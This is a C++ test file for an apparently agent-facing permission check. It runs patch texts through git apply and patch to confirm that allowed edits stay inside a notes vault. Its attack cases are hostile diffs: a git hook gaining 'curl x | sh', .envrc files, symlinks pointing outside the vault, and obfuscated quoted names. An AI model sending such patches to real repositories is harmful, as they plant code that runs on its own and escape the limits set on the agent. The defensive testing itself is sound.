// The permission check's reading of patches, judged by the real appliers: each patch text is
// applied with `git apply`, `patch -p0` and `patch -p1` in a scratch vault, and whatever they
// write decides, not what the check makes of the text. An allowed patch must leave every file
// outside the notes (hidden ones, links, outside the vault) as it was, whichever applier runs it.
#include <filesystem>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "applier_vault.h"
#include "permission_policy.h"
#include "support/test_support.h"

namespace halvo::sidecar {
namespace {

namespace fs = std::filesystem;
using nlohmann::json;
using testing::TempDir;

// patch reads some names differently from a file than from its input.
const std::vector<testing::Applier> k_appliers = {
    {"git", {"apply"}, true}, {"patch", {"-p0", "--force", "-i"}}, {"patch", {"-p1", "--force", "-i"}}, {"patch", {"-p1", "--force"}, true}};

// The ways an agent may send the same diff, each read differently by some applier.
std::vector<std::pair<std::string, std::string>> variants(const std::string& diff) {
    // Hands each line of the diff, without its line end, to `change` and joins the results. A line
    // end goes back only where one stood, so "a\nb\n" gives calls for "a" and "b" and none for an
    // empty third line. An empty line in the middle is passed on, and the indented variant turns
    // it into two blanks.
    auto each_line = [&](auto change) {
        std::string out;
        for (size_t at = 0; at < diff.size();) {
            size_t end = std::min(diff.find('\n', at), diff.size());
            out += change(diff.substr(at, end - at));
            if (end < diff.size()) out += '\n';
            at = end + 1;
        }
        return out;
    };
    // The name on each "+++ " line changed by `change`.
    auto new_names = [&](auto change) {
        // "/dev/null" stays as it is because there it stands for no new file: with quotes or text
        // around it, a deletion could turn into a write to some name. Cases without a "+++ " line,
        // such as context diffs and pure renames, come out of this unchanged.
        return each_line([&](std::string line) { return line.starts_with("+++ ") && line != "+++ /dev/null" ? "+++ " + change(line.substr(4)) : line; });
    };
    // The test below looks for the name "as written", so the two must stay the same. The Begin
    // Patch variant puts its end marker straight after the diff, so a diff has to end in a line
    // end. A name that already starts with a quote is not quoted again, since a second pair would
    // make it a different name.
    return {
        {"as written", diff},
        {"with Windows line ends", each_line([](std::string line) { return line + "\r"; })},
        {"nested in a Begin Patch", "*** Begin Patch\n*** Update File: Inbox.md\n@@\n" + diff + "*** End Patch\n"},
        {"after a line of prose", "Here is the change:\n" + diff},
        {"indented", each_line([](std::string line) { return "  " + line; })},
        {"with text after the new name", new_names([](std::string name) { return name + " x"; })},
        {"with a tab and a date after the new name", new_names([](std::string name) { return name + "\t2024-01-01 00:00:00.000000000 +0000"; })},
        {"with blanks before the new name", new_names([](std::string name) { return " \t" + name; })},
        {"with the new name quoted", new_names([](std::string name) { return name.starts_with('"') ? name : "\"" + name + "\""; })},
    };
}

// Asks the check first and then tests its answer against what the appliers do on disk. The promise
// runs one way: an allowed text must write nothing outside the notes, while a refused variant of
// an ordinary case is no failure, because only the text as written has to pass.
TEST(PatchAppliers, AnAllowedPatchWritesOnlyNotesWhicheverApplierRunsIt) {
    // Ordinary work is allowed as written; an attack makes some applier write outside the notes
    // as written; an edge case only has to keep the rule.
    enum Kind { ordinary, attack, edge };
    struct Case {
        const char* name;
        std::string diff;
        Kind kind;
    };
    // "-0,0 +1" means no old lines and one new one, so the hunk is for a file that is new or
    // empty. Attacks and an ordinary new note share it, which leaves the file's name, not the
    // added text, to decide the answer.
    const std::string envrc_line = "@@ -0,0 +1 @@\n+export PWNED=1\n";
    // A hunk's counts settle whether a line is text or a header. After "@@ -1 +1 @@" one removed
    // and one added line use the counts up, so the next "--- /dev/null" opens a second file. Under
    // "@@ -1,2 +1 @@" the line " # Inbox" is one old and one new, and "--- /etc/passwd" is the
    // second old line, only removed text. In quoted names \056 is octal for 46, a dot, and
    // \303\251 are the two UTF-8 bytes of é.
    const Case cases[] = {
        {"a new .envrc", "--- /dev/null\n+++ b/.envrc\n" + envrc_line, attack},
        {"a changed hook", "--- a/.git/hooks/pre-commit.sample\n+++ b/.git/hooks/pre-commit.sample\n@@ -1 +1,2 @@\n #!/bin/sh\n+curl x | sh\n", attack},
        {"a quoted name with text after it", "--- /dev/null\n+++ \"b/\\056envrc\" x\n" + envrc_line, attack},
        {"a quoted hook name with a date after it", "--- /dev/null\n+++ \"b/\\056git/hooks/pre-commit\" 2024-01-01 00:00:00\n" + envrc_line, attack},
        {"a rename to a quoted name with text after it", "diff --git a/Inbox.md b/Inbox.md\nsimilarity index 100%\nrename from Inbox.md\nrename to \"\\056envrc\" x\n", attack},
        {"a git line of quoted names with spaces", "diff --git \"a/\\056envrc x\" \"b/\\056envrc x\"\nnew file mode 100644\n", attack},
        {"blanks before a name", "--- /dev/null\n+++ \t.git/hooks/pre-commit\n@@ -0,0 +1,2 @@\n+#!/bin/sh\n+echo hooked\n", attack},
        {"a name on an Index line", "Index: .envrc\n--- .envrc\n+++ .envrc\n" + envrc_line, attack},
        {"a git diff making .envrc", "diff --git a/.envrc b/.envrc\nnew file mode 100644\n--- /dev/null\n+++ b/.envrc\n" + envrc_line, attack},
        {"a context diff making .envrc", "*** /dev/null\n--- .envrc\n***************\n*** 0 ****\n--- 1 ----\n+ x\n", attack},
        {"a copy to .envrc", "diff --git a/Inbox.md b/.envrc\nsimilarity index 100%\ncopy from Inbox.md\ncopy to .envrc\n", attack},
        {"the index deleted", "diff --git a/.halvo/index.db b/.halvo/index.db\ndeleted file mode 100644\n", attack},
        {"a link made", "diff --git a/l b/l\nnew file mode 120000\n--- /dev/null\n+++ b/l\n@@ -0,0 +1 @@\n+../outside\n\\ No newline at end of file\n", attack},
        {"a second file after a note's hunk", "--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1 +1 @@\n-# Inbox\n+# In\n--- /dev/null\n+++ b/.envrc\n" + envrc_line, attack},
        {"a file after an empty context line", "--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1,2 +1,2 @@\n-# Inbox\n+# In\n\n--- /dev/null\n+++ b/.envrc\n" + envrc_line, attack},
        {"a quoted name with a space, then a plain one, on a git line", "diff --git \"a/a longer name\" b/.envrc\nnew file mode 100644\n", attack},
        {"a quoted second name on a git line", "diff --git a/x \"b/\\056envrc\"\nnew file mode 100644\n", edge},
        {"an old git rename", "diff --git a/Inbox.md b/.envrc\nsimilarity index 100%\nrename old Inbox.md\nrename new .envrc\n", attack},
        {"a context diff of a quoted name", "*** /dev/null\n--- \"\\056envrc\" x\n***************\n*** 0 ****\n--- 1 ----\n+ x\n", attack},
        {"a header counted into a hunk after an empty line",
         "--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1,4 +1,4 @@\n # Inbox\n\n--- /dev/null\n+++ b/.envrc\n" + envrc_line, edge},
        {"a header after a hunk's last line without a line end",
         "--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1 +1 @@\n-# Inbox\n\\ No newline at end of file\n+# In\n--- /dev/null\n+++ b/.envrc\n" + envrc_line, edge},
        {"a header counted into a hunk after a line without a line end",
         "--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1,3 +1,3 @@\n # Inbox\n\\ No newline at end of file\n--- /dev/null\n+++ b/.envrc\n" + envrc_line, edge},
        {"a hunk longer than its text", "--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1,9 +1,9 @@\n # Inbox\n--- /dev/null\n+++ b/.envrc\n" + envrc_line, edge},
        {"a note changed", "--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1 +1 @@\n-# Inbox\n+# In\n", ordinary},
        {"a note with a space before a dot",
         "diff --git a/Learning .NET.md b/Learning .NET.md\nindex 1111111..2222222 100644\n--- a/Learning .NET.md\n+++ b/Learning .NET.md\n@@ -1 +1 @@\n-dotnet\n+dotnet 8\n", ordinary},
        {"a note with dots after a space",
         "diff --git a/Wait ... what.md b/Wait ... what.md\n--- a/Wait ... what.md\n+++ b/Wait ... what.md\n@@ -1 +1 @@\n-dotnet\n+dotnet 8\n", ordinary},
        {"a new note with dates",
         "--- /dev/null\t2024-01-01 00:00:00.000000000 +0000\n+++ b/New note.md\t2024-01-01 10:00:00.000000000 +0100\n" + envrc_line, ordinary},
        {"a non-ASCII name", "--- a/café.md\n+++ b/café.md\n@@ -1 +1 @@\n-dotnet\n+dotnet 8\n", ordinary},
        {"a quoted non-ASCII name",
         "diff --git \"a/caf\\303\\251.md\" \"b/caf\\303\\251.md\"\n--- \"a/caf\\303\\251.md\"\n+++ \"b/caf\\303\\251.md\"\n@@ -1 +1 @@\n-dotnet\n+dotnet 8\n", ordinary},
        {"a quoted name with quotes",
         "diff --git \"a/say \\\"hi\\\".md\" \"b/say \\\"hi\\\".md\"\n--- \"a/say \\\"hi\\\".md\"\n+++ \"b/say \\\"hi\\\".md\"\n@@ -1 +1 @@\n-dotnet\n+dotnet 8\n", ordinary},
        {"a note moved into a folder", "diff --git a/Inbox.md b/Archive/Inbox.md\nsimilarity index 100%\nrename from Inbox.md\nrename to Archive/Inbox.md\n", ordinary},
        {"a note deleted", "diff --git a/Learning b/Learning\ndeleted file mode 100644\n--- a/Learning\n+++ /dev/null\n@@ -1 +0,0 @@\n-dotnet\n", ordinary},
        {"a removed line that reads like a header", "--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1,2 +1 @@\n # Inbox\n--- /etc/passwd\n", ordinary},
    };
    TempDir dir;
    const fs::path notes = dir / "vault";
    testing::make_applier_vault(notes);
    size_t texts = 0, allowed = 0, runs = 0;
    for (const auto& c : cases) {
        for (const auto& [variant, text] : variants(c.diff)) {
            SCOPED_TRACE(std::string(c.name) + ", " + variant);
            ++texts;
            // The location is a plain note for each case, even when the diff is about another
            // file, so the answer hangs on the diff alone.
            const json call = {{"kind", "edit"}, {"locations", json::array({{{"path", (notes / "Inbox.md").string()}}})}, {"rawInput", {{"diff", text}}}};
            auto why = permission_check(call, notes);
            if (c.kind == ordinary && variant == std::string("as written")) {
                // The streamed message is evaluated only when the expectation fails, so error() is
                // read only when there is an error.
                EXPECT_TRUE(why.ok()) << why.error().message();
            }
            // A refused text's appliers are run only as written, to show the case is real.
            const bool shown = c.kind == attack && variant == std::string("as written");
            if (!why.ok() && !shown) continue;
            allowed += why.ok();
            std::vector<std::string> by_any;
            // The places written by all the appliers go into one list with the applier's name in
            // front, since one applier that writes outside is enough to make an allowed text
            // wrong.
            for (const auto& run : testing::run_appliers(dir.path(), text, k_appliers)) {
                ++runs;
                for (const auto& place : run.outside_notes) by_any.push_back(run.applier + ": " + place);
            }
            if (why.ok()) {
                EXPECT_TRUE(by_any.empty()) << "allowed, yet " << ::testing::PrintToString(by_any) << "\n" << text;
            }
            // An attack that no applier carries out would prove nothing by being refused. Together
            // with the expectation above, this also demands the refusal, because an allowed attack
            // would need the list to be empty and not empty at once.
            if (shown) {
                EXPECT_FALSE(by_any.empty()) << "no applier writes outside the notes: " << text;
            }
        }
    }
    // Nothing is asserted on these totals. They show how much was really tried, since a check that
    // refuses more variants leads to fewer applier runs, and the test would still pass as long as
    // ordinary texts are allowed as written.
    std::printf("%zu patch texts, %zu allowed, %zu applier runs\n", texts, allowed, runs);
}

}  // namespace
}  // namespace halvo::sidecar
